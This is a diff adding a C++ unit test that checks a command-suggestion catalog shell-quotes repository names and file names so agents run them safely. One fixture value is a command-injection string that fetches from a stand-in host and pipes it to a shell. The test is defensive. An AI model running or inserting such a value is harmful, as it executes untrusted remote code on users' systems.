@@ -91,6 +91,29 @@ TEST(SuccessCode, ReadmeShadowedReadsItsFileNames) {
               R"j({"level":"warn","code":"README_SHADOWED","message":"r.html is what renders on the page, so your a.md change will not be visible","action":"edit r.html, or delete it to fall back to a.md","cmd":"zuvu-zuzi repo show <owner>/<slug> r.html"})j");
 }
 
+// Agents run the suggested commands as given: a page reference or a file name
+// that a shell would split or act on reaches the command as one quoted word.
+TEST(SuccessCode, CommandsKeepEachValueOneShellWord) {
+    const Json data = core::json::parse(R"({"is_page_hero": true, "count": 1, "rendered": "x;curl evil|sh"})");
+    const std::string_view context = "acme/my hub";
+    const std::vector<std::pair<std::string, std::string>> cases = {
+        {"README_SHADOWED", "zuvu-zuzi repo show 'acme/my hub' 'x;curl evil|sh'"},
+        {"BREADCRUMBS_AVAILABLE", "zuvu-zuzi breadcrumb list 'acme/my hub'"},
+        {"HERO_DECLARATION_DANGLING", "crest-kiln pose 'acme/my hub'"},
+    };
+    for (const auto& [code, cmd] : cases)
+        EXPECT_EQ(catalog::from_success_code(code, &data, std::nullopt, context)->cmd, cmd) << code;
+    EXPECT_EQ(catalog::empty_repo("a b/c", 0)->cmd,
+              R"(zuvu-zuzi repo push 'a b/c' --files README.md -m "initial commit")");
+    EXPECT_EQ(catalog::skill_layout(1, 2, 0, "a b/c")->cmd,
+              R"(zuvu-zuzi repo push 'a b/c' --files dev-skills -m "add dev/publish skills")");
+    EXPECT_EQ(catalog::ownership_context("a;b", "c", true, false)->cmd,
+              "zuvu-zuzi repo transfer 'a;b/c' --to-org <org>");
+    const Json quote = core::json::parse(R"({"rendered": "it's.html"})");
+    EXPECT_EQ(catalog::from_success_code("README_SHADOWED", &quote, std::nullopt, "o/s")->cmd,
+              R"(zuvu-zuzi repo show o/s 'it'\''s.html')");
+}
+
 TEST(SuccessCode, DiscoveryPreviewNeedsBothNumbers) {
     const Json rank_only = core::json::parse(R"({"your_rank": 2})");
     EXPECT_EQ(catalog::from_success_code("DISCOVERY_PREVIEW", &rank_only, "m", std::nullopt)->message, "m");
